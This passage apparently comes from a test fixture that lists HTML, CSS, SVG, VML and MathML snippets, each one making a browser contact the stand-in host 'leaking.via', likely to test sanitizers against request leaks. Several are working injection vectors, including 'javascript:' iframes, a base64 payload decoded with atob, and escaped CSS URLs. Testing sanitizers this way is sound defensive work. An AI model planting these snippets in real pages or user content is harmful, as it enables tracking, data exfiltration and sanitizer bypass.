    '<img src="data:;base64,R0lGODlhAQABAAAAA',
    '<img src="data:;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw" width="150" height="150" usemap="#map">',
  ],
  [
    'area-ping',
    '<map name="map">\n  <area ping="https://leaking.via/area-ping" shape="rect" coords="0,0,150,150" href="#">\n</map>',
  ],
  [
    'table-background, td-background',
    '<table background="https://leaking.via/table-background">\n    <tr>\n        <td background="https://leaking.via/td-background"></td>\n    </tr>\n</table>',
  ],
  ['img-src', '<img src="https://leaking.via/img-src">'],
  ['img-dynsrc', '<img dynsrc="https://leaking.via/img-dynsrc">'],
  ['img-lowsrc', '<img lowsrc="https://leaking.via/img-lowsrc">'],
  [
    'svg-via-data',
    "<img src=\"data:image/svg+xml,<svg%20xmlns='%68ttp:%2f/www.w3.org/2000/svg'%20xmlns:xlink='%68ttp:%2f/www.w3.org/1999/xlink'><image%20xlink:hr%65f='%68ttps:%2f/leaking.via/svg-via-data'></image></svg>\">",
  ],
  ['img-attributionsrc', '<img attributionsrc="foo bar https://leaking.via/img-attributionsrc">'],
  ['image-src', '<image src="https://leaking.via/image-src">'],
  ['image-href', '<image href="https://leaking.via/image-href">'],
  [
    'svg-image-href, svg-image-xlink-href',
    '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<image href="https://leaking.via/svg-image-href">\n<image xlink:href="https://leaking.via/svg-image-xlink-href">\n</svg>',
  ],
  [
    'picture-source-srcset',
    '<picture>\n    <source srcset="https://leaking.via/picture-source-srcset">\n</picture>',
  ],
  [
    'picture-img-srcset',
    '<picture>\n    <img srcset="https://leaking.via/picture-img-srcset">\n</picture>',
  ],
  ['img-srcset', '<img srcset=",,,,,https://leaking.via/img-srcset">'],
  ['img-longdesc', '<img src="#" longdesc="https://leaking.via/img-longdesc">'],
  ['form-action', '<form action="https://leaking.via/form-action"></form>'],
  [
    'button-formaction',
    '<form id="test"></form><button form="test" formaction="https://leaking.via/button-formaction">CLICKME</button>',
  ],
  [
    'input-src',
    '<input type="image" src="https://leaking.via/input-src" name="test" value="test">',
  ],
  ['isindex-src', '<isindex src="https://leaking.via/isindex-src" type="image">'],
  ['isindex-action', '<isindex action="https://leaking.via/isindex-action"></isindex>'],
  [
    'isindex-formaction',
    '<form id="test2"></form><isindex type="submit" formaction="https://leaking.via/isindex-formaction" form="test2"></isindex>',
  ],
  ['bgsound-src', '<bgsound src="https://leaking.via/bgsound-src"></bgsound>'],
  [
    'video-src, track-src',
    '<video src="https://leaking.via/video-src">\n  <track kind="subtitles" label="English subtitles" src="https://leaking.via/track-src" srclang="en" default></track>\n</video>',
  ],
  [
    'video-source-src',
    '<video controls>\n  <source src="https://leaking.via/video-source-src" type="video/mp4">\n</video>',
  ],
  ['audio-src', '<audio src="https://leaking.via/audio-src"></audio>'],
  [
    'audio-source-src',
    '<audio controls>\n  <source src="https://leaking.via/audio-source-src" type="video/mp4">\n</audio>',
  ],
  [
    'video-poster, video-poster-2',
    '<video poster="https://leaking.via/video-poster" src="https://leaking.via/video-poster-2"></video>',
  ],
  ['object-data', '<object data="https://leaking.via/object-data"></object>'],
  [
    'object-data-x-scriptlet',
    '<object type="text/x-scriptlet" data="https://leaking.via/object-data-x-scriptlet"></object>',
  ],
  [
    'object-movie',
    '<object movie="https://leaking.via/object-movie" type="application/x-shockwave-flash"></object>',
  ],
  [
    'object-movie',
    '<object movie="https://leaking.via/object-movie">\n    <param name="type" value="application/x-shockwave-flash"></param>\n</object>',
  ],
  ['object-codebase', '<object codebase="https://leaking.via/object-codebase"></object>'],
  ['embed-src', '<embed src="https://leaking.via/embed-src"></embed>'],
  ['embed-code', '<embed code="https://leaking.via/embed-code"></embed>'],
  [
    'object-param-dataurl',
    '<object classid="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83">\n    <param name="DataURL" value="https://leaking.via/object-param-dataurl">\n</object>',
  ],
  [
    'object-param-url',
    '<object classid="clsid:6BF52A52-394A-11d3-B153-00C04F79FAA6">\n    <param name="URL" value="https://leaking.via/object-param-url">\n</object>',
  ],
  ['portal-src', '<portal src="https://leaking.via/portal-src"></portal>'],
  ['script-src', '<script src="https://leaking.via/script-src"></script>'],
  [
    'script-attributionsrc',
    '<script attributionsrc="foo bar https://leaking.via/script-attributionsrc"></script>',
  ],
  ['svg-script-href', '<svg><script href="https://leaking.via/svg-script-href"></script></svg>'],
  [
    'svg-script-xlink-href',
    '<svg><script xlink:href="https://leaking.via/svg-script-xlink-href"></script></svg>',
  ],
  [
    'javascript-source-map',
    '<script>\n//# sourceMappingURL=https://leaking.via/javascript-source-map\n</script>',
  ],
  ['iframe-src', '<iframe src="https://leaking.via/iframe-src"></iframe>'],
  [
    'svg-via-data',
    "<iframe src=\"data:image/svg+xml,<svg%20xmlns='%68ttp:%2f/www.w3.org/2000/svg'%20xmlns:xlink='%68ttp:%2f/www.w3.org/1999/xlink'><image%20xlink:hr%65f='%68ttps:%2f/leaking.via/svg-via-data'></image></svg>\"></iframe>",
  ],
  [
    'iframe-srcdoc-img-src',
    '<iframe srcdoc="<img src=https://leaking.via/iframe-srcdoc-img-src>"></iframe>',
  ],
  ['frame-src', '<frameset>\n    <frame src="https://leaking.via/frame-src"></frame>\n</frameset>'],
  [
    'iframe-src-viewsource',
    '<iframe src="view-source:https://leaking.via/iframe-src-viewsource"></iframe>',
  ],
  [
    'iframe-javascript-src',
    '<iframe src="javascript:\'&lt;img src=https://leaking.via/iframe-javascript-src&gt;\'"></iframe>',
  ],
  [
    'iframe-javascript-src-2',
    '<iframe src="javascript:\'&lt;iframe src=&quot;javascript:\\&apos;&lt;img src=https://leaking.via/iframe-javascript-src-2&gt;\\&apos;&quot;&gt;&lt;/iframe&gt;\'"></iframe>',
  ],
  [
    '<iframe src="javascript:atob(\'PGltZyBzcm',
    '<iframe src="javascript:atob(\'PGltZyBzcmM9Imh0dHBzOi8vbGVha2luZy52aWEvaWZyYW1lLWphdmFzY3JpcHQtc3JjLTMiPg==\')"></iframe>',
  ],
  ['<p contextmenu="a">Right Click</p>', '<p contextmenu="a">Right Click</p>'],
  [
    'menuitem-icon',
    '<menu type="context" id="a">\n    <menuitem label="a" icon="https://leaking.via/menuitem-icon"></menuitem>\n</menu>',
  ],
  [
    'css-source-map',
    '<style>\n    /*# sourceMappingURL=https://leaking.via/css-source-map */\n</style>',
  ],
  [
    'css-import-string, css-import-url',
    "<style>\n    @import 'https://leaking.via/css-import-string';\n    @import url(https://leaking.via/css-import-url);\n</style>",
  ],
  [
    'css-after-content, css-after-content-2, css-before-content, css-before-content-2',
    '<style>\n    a:after {content: url(https://leaking.via/css-after-content)}\n    a::after {content: url(https://leaking.via/css-after-content-2)}\n    a:before {content: url(https://leaking.via/css-before-content)}\n    a::before {content: url(https://leaking.via/css-before-content-2)}\n</style>',
  ],
  ['<a href="#">ABC</a>', '<a href="#">ABC</a>'],
  [
    'css-list-style, css-list-style-image, css-background, css-background-image, css-border-image, css--moz-border-image-alias, css--webkit-border-image-alias, css-border-image-source, css-shape-outside, css--webkit-shape-outside-alias, css--webkit-mask-image, css--webkit-mask-box-image, css--webkit-mask-box-image-source, css-cursor',
    '<style>\n    big {\n        list-style: url(https://leaking.via/css-list-style);\n        list-style-image: url(https://leaking.via/css-list-style-image);\n        background: url(https://leaking.via/css-background);\n        background-image: url(https://leaking.via/css-background-image);\n        border-image: url(https://leaking.via/css-border-image);\n        -moz-border-image: url(https://leaking.via/css--moz-border-image-alias);\n        -webkit-border-image: url(https://leaking.via/css--webkit-border-image-alias);\n        border-image-source: url(https://leaking.via/css-border-image-source);\n        shape-outside: url(https://leaking.via/css-shape-outside);\n        -webkit-shape-outside: url(https://leaking.via/css--webkit-shape-outside-alias);\n        -webkit-mask-image: url(https://leaking.via/css--webkit-mask-image);\n        -webkit-mask-box-image: url(https://leaking.via/css--webkit-mask-box-image);\n        -webkit-mask-box-image-source: url(https://leaking.via/css--webkit-mask-box-image-source);\n        cursor: url(https://leaking.via/css-cursor), auto;\n    }\n</style>',
  ],
  ['<big>DEF</big>', '<big>DEF</big>'],
  [
    'css-font-face-src, css-font-face-src-eot, css-font-face-src-woff, css-font-face-src-ttf',
    "<style>\n    /* Basic font-face */\n    @font-face {\n        font-family: leak;\n        src: url(https://leaking.via/css-font-face-src);\n    }\n\n    /*\n    * Cross-browser font-face\n    * IE6-8 will use the EOT source, modern browsers will use WOFF(2) and fallback to TTF in case of error\n    * More info:\n    * http://www.paulirish.com/2009/bulletproof-font-face-implementation-syntax/\n    * http://caniuse.com/#search=eot\n    * http://caniuse.com/#search=woff2\n    * http://caniuse.com/#search=woff\n    * http://caniuse.com/#search=ttf\n    */\n    @font-face {\n      font-family: 'leak';\n      src: url('https://leaking.via/css-font-face-src-eot') format('eot'), url('https://leaking.via/css-font-face-src-woff') format('woff'), url('https://leaking.via/css-font-face-src-ttf') format('truetype');\n    }\n\n    big {\n        font-family: leak;\n    }\n</style>",
  ],
  ['<big>GHI</big>', '<big>GHI</big>'],
  [
    'svg-css-fill, svg-css-mask, svg-css--webkit-mask, svg-css-filter, svg-css-clip-path',
    '<svg>\n    <style>\n        circle {\n            fill: url(https://leaking.via/svg-css-fill#foo);\n            mask: url(https://leaking.via/svg-css-mask#foo);\n            -webkit-mask: url(https://leaking.via/svg-css--webkit-mask#foo);\n            filter: url(https://leaking.via/svg-css-filter#foo);\n            clip-path: url(https://leaking.via/svg-css-clip-path#foo);\n        }\n    </style>\n    <circle r="40"></circle>\n</svg>',
  ],
  ['css-attr-notation', '<s foo="https://leaking.via/css-attr-notation">JKL</s>'],
  [
    'css-variables, css-attr-fallback',
    '<style>\n    s {\n      --leak: url(https://leaking.via/css-variables);\n    }\n    s {\n      background: var(--leak);\n    }\n    s::after {\n      content: attr(foo url);\n    }\n    s::before {\n      content: attr(notpresent, url(https://leaking.via/css-attr-fallback));\n    }\n</style>',
  ],
  [
    'css-escape-url-1, css-escape-url-2',
    '<style>\n    p#p1 {\n        background-image: \\75 \\72 \\6C (https://leaking.via/css-escape-url-1);\n    }\n    p#p2 {\n        background-image: \\000075\\000072\\00006C(https://leaking.via/css-escape-url-2);\n    }\n</style>',
  ],
  ['<p id="p1">bla</p>', '<p id="p1">bla</p>'],
  ['<p id="p2">bla</p>', '<p id="p2">bla</p>'],
  [
    'inline-css-list-style, inline-css-list-style-image, inline-css-background, inline-css-background-image, inline-css--moz-background-image-alias, inline-css--webkit-background-image-alias, inline-css-border-image-source, inline-css-shape-outside, inline-css--webkit-shape-outside-alias, inline-css--webkit-mask-image, inline-css--webkit-mask-box-image, inline-css--webkit-mask-box-image-source, inline-css-cursor',
    '<b style="\n        list-style: url(https://leaking.via/inline-css-list-style);\n        list-style-image: url&#40;https://leaking.via/inline-css-list-style-image&#41;;\n        background: url&#x28;https://leaking.via/inline-css-background&#x29;;\n        background-image: url&lpar;https://leaking.via/inline-css-background-image&rpar;;\n        border-image: url(https://leaking.via/inline-css-list-style-image);\n        -moz-border-image: url(https://leaking.via/inline-css--moz-background-image-alias);\n        -webkit-border-image: url(https://leaking.via/inline-css--webkit-background-image-alias);\n        border-image-source: url(https://leaking.via/inline-css-border-image-source);\n        shape-outside: url(https://leaking.via/inline-css-shape-outside);\n        -webkit-shape-outside: url(https://leaking.via/inline-css--webkit-shape-outside-alias);\n        -webkit-mask-image: url(https://leaking.via/inline-css--webkit-mask-image);\n        -webkit-mask-box-image: url(https://leaking.via/inline-css--webkit-mask-box-image);\n        -webkit-mask-box-image-source: url(https://leaking.via/inline-css--webkit-mask-box-image-source);\n        cursor: url(https://leaking.via/inline-css-cursor), auto;\n">MNO</b>',
  ],
  [
    'svg-inline-css-fill, svg-inline-css-mask, svg-inline-css--webkit-mask, svg-inline-css-filter, svg-inline-css-clip-path',
    '<svg>\n<circle style="\n        fill: url(https://leaking.via/svg-inline-css-fill#foo);\n        mask: url(https://leaking.via/svg-inline-css-mask#foo);\n        -webkit-mask: url(https://leaking.via/svg-inline-css--webkit-mask#foo);\n        filter: url(https://leaking.via/svg-inline-css-filter#foo);\n        clip-path: url(https://leaking.via/svg-inline-css-clip-path#foo);\n"></circle>\n</svg>',
  ],
  [
    'inline-css-multiple-backgrounds',
    '<div style="background: url() url() url() url() url(https://leaking.via/inline-css-multiple-backgrounds);"></div>',
  ],
  [
    'inline-css-behavior',
    '<div style="behavior: url(\'https://leaking.via/inline-css-behavior\');"></div>',
  ],
  [
    'inline-css-behavior-2',
    '<div style="-ms-behavior: url(\'https://leaking.via/inline-css-behavior-2\');"></div>',
  ],
  [
    'inline-css-image-function',
    '<div style="background-image: image(\'https://leaking.via/inline-css-image-function\')"></div>',
  ],
  [
    'inline-css-filter-alpha',
    "<div style=\"filter:progid:DXImageTransform.Microsoft.AlphaImageLoader( src='https://leaking.via/inline-css-filter-alpha', sizingMethod='scale');\" ></div>",
  ],
  [
    'inline-css-filter-icm',
    '<div style="filter:progid:DXImageTransform.Microsoft.ICMFilter(colorSpace=\'https://leaking.via/inline-css-filter-icm\')"></div>',
  ],
  [
    'applet-codebase',
    '<applet code="Test" codebase="https://leaking.via/applet-codebase"></applet>',
  ],
  ['applet-archive', '<applet code="Test" archive="https://leaking.via/applet-archive"></applet>'],
  ['applet-object', '<applet code="Test" object="https://leaking.via/applet-object"></applet>'],
  [
    'svg-fill, svg-mask',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n  <defs>\n    <linearGradient id="Gradient">\n      <stop offset="0" stop-color="white" stop-opacity="0" />\n      <stop offset="1" stop-color="white" stop-opacity="1" />\n    </linearGradient>\n    <mask id="Mask">\n      <rect x="0" y="0" width="200" height="200" fill="url(https://leaking.via/svg-fill)"  />\n    </mask>\n  </defs>\n  <rect x="0" y="0" width="200" height="200" fill="green" />\n  <rect x="0" y="0" width="200" height="200" fill="red" mask="url(https://leaking.via/svg-mask)" />\n</svg>',
  ],
  [
    'svg-image-set',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n    <image xmlns:xlink="http://www.w3.org/1999/xlink">\n        <set attributeName="xlink:href" begin="0s" to="https://leaking.via/svg-image-set" />\n    </image>\n</svg>',
  ],
  [
    'svg-image-animate',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n    <image xmlns:xlink="http://www.w3.org/1999/xlink">\n        <animate attributeName="xlink:href" begin="0s" from="#" to="https://leaking.via/svg-image-animate" />\n    </image>\n</svg>',
  ],
  [
    'svg-feimage',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n    <feImage xlink:href="https://leaking.via/svg-feimage" />\n</svg>',
  ],
  [
    'svg-a-text',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n    <a xlink:href="https://leaking.via/svg-a-text/"><text transform="translate(0,20)">CLICKME</text></a>\n</svg>',
  ],
  [
    'svg-cursor',
    '<svg version="1.1" xmlns="http://www.w3.org/2000/svg">\n    <rect cursor="url(https://leaking.via/svg-cursor),auto" />\n</svg>',
  ],
  [
    'svg-font-face-uri',
    '<svg>\n    <font-face-uri xlink:href="https://leaking.via/svg-font-face-uri" />\n</svg>',
  ],
  [
    'xslt-stylesheet',
    '<?xml-stylesheet type="text/xsl" href="https://leaking.via/xslt-stylesheet" ?>',
  ],
  ['xml-src', '<xml src="https://leaking.via/xml-src" id="xml"></xml>'],
  [
    '<div datasrc="#xml" datafld="$text" data',
    '<div datasrc="#xml" datafld="$text" dataformatas="html"></div>',
  ],
  [
    'script-doctype',
    '<script language="xml">\n    <!DOCTYPE html SYSTEM "https://leaking.via/script-doctype">\n</script>',
  ],
  ['xml-doctype', '<xml>\n    <!DOCTYPE html SYSTEM "https://leaking.via/xml-doctype">\n</xml>'],
  [
    'vml-line-fill-src, vml-line-stroke-src, vml-line-imgdata-src',
    '<line xmlns="urn:schemas-microsoft-com:vml" style="behavior:url(#default#vml)">\n    <fill style="behavior:url(#default#vml)" src="https://leaking.via/vml-line-fill-src" />\n    <stroke style="behavior:url(#default#vml)" src="https://leaking.via/vml-line-stroke-src" />\n    <imageData style="behavior:url(#default#vml)" src="https://leaking.via/vml-line-imgdata-src" />\n</line>',
  ],
  [
    'vmlframe-src',
    '<vmlframe\n    xmlns="urn:schemas-microsoft-com:vml"\n    style="behavior:url(#default#vml);position:absolute;width:100%;height:100%"\n    src="https://leaking.via/vmlframe-src#xss">\n</vmlframe>',
  ],
  [
    'vml-line-imgdata-href',
    '<line xmlns="urn:schemas-microsoft-com:vml" style="behavior:url(#default#vml)">\n    <imageData style="behavior:url(#default#vml)" o:href="https://leaking.via/vml-line-imgdata-href" />\n</line>',
  ],
  ['mathml-math', '<math xlink:href="https://leaking.via/mathml-math">CLICKME</math>'],
  ['mathml-mi', '<math><mi xlink:href="https://leaking.via/mathml-mi">CLICKME</mi></math>'],
];
